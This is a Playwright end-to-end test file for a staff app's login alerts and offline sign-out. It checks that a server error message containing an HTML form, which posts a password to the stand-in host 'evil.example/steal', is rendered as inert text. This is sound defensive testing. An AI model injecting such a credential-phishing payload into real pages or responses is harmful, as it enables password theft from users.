import { allowConsoleErrors, test, expect } from '../fixtures';
import { ASHA, dismissAlert, fillIonInput, fixtureUser, waitForAlert, openDashboard } from '../support';
import { goOffline } from '../local-app';

/** A refusal whose text would, as live markup, post the typed password to another site. */
const FORM_PAYLOAD =
  '<form action="https://evil.example/steal"><input name="password" value="secret"><button id="evil">Sign in again</button></form>';

test.describe('server text in alerts', () => {
  test('a sign-in refused with a form in its text shows the text, and tapping it does nothing', async ({
    page,
    server,
  }) => {
    await page.goto('/');
    await expect(page.locator('app-login')).toBeVisible({ timeout: 15_000 });
    await server.fault({
      method: 'POST',
      path: 'v1/login',
      kind: 'error500',
      body: { success: false, error: FORM_PAYLOAD },
    });
    await fillIonInput(page, 'app-login #email', ASHA);
    await fillIonInput(page, 'app-login #password', fixtureUser(ASHA).password);
    await page.locator('app-login #login').click();

    const alert = await waitForAlert(page);
    expect([alert.header, alert.message]).toEqual(['Error', FORM_PAYLOAD]);
    const message = alert.locator.locator('.alert-message');
    await expect(message.locator('form, input, button, a, img')).toHaveCount(0);
    const address = page.url();
    await message.click();
    await message.press('Enter');
    expect(page.url()).toBe(address);
    await dismissAlert(page);
    await expect(page.locator('app-login')).toBeVisible();
    expect(await server.requests({ path: 'v1/login' })).toHaveLength(1);
  });
});

test.describe('sign-out', () => {
  test('offline, it still ends on the login page with nothing of the staff user left', async ({ page, context }) => {
    // The login page fetches the forgot-password page's chunk ahead of need; offline that fetch fails and is logged.
    allowConsoleErrors(/^A page could not be loaded TypeError: Failed to fetch dynamically imported module/);
    await openDashboard(page);
    const rows = page.locator('app-dashboard .dashboard-task');
    await expect(rows.first()).toBeVisible();

    await goOffline(page);
    await page.locator('app-dashboard ion-menu-button').click();
    const menu = page.locator('ion-menu');
    await expect(menu.locator('.menu-user-name')).toHaveText('Asha Mehta');
    await menu.locator('.menu-logout').click();

    await expect(page.locator('app-login')).toBeVisible();
    await expect(page.locator('app-dashboard')).toHaveCount(0);
    await expect(page.locator('.dashboard-task, .task-row')).toHaveCount(0);
    await expect(menu.locator('.menu-user-name')).toHaveText('');
    await expect(menu.locator('.menu-user-email')).toHaveText('');
    await context.setOffline(false);
  });
});
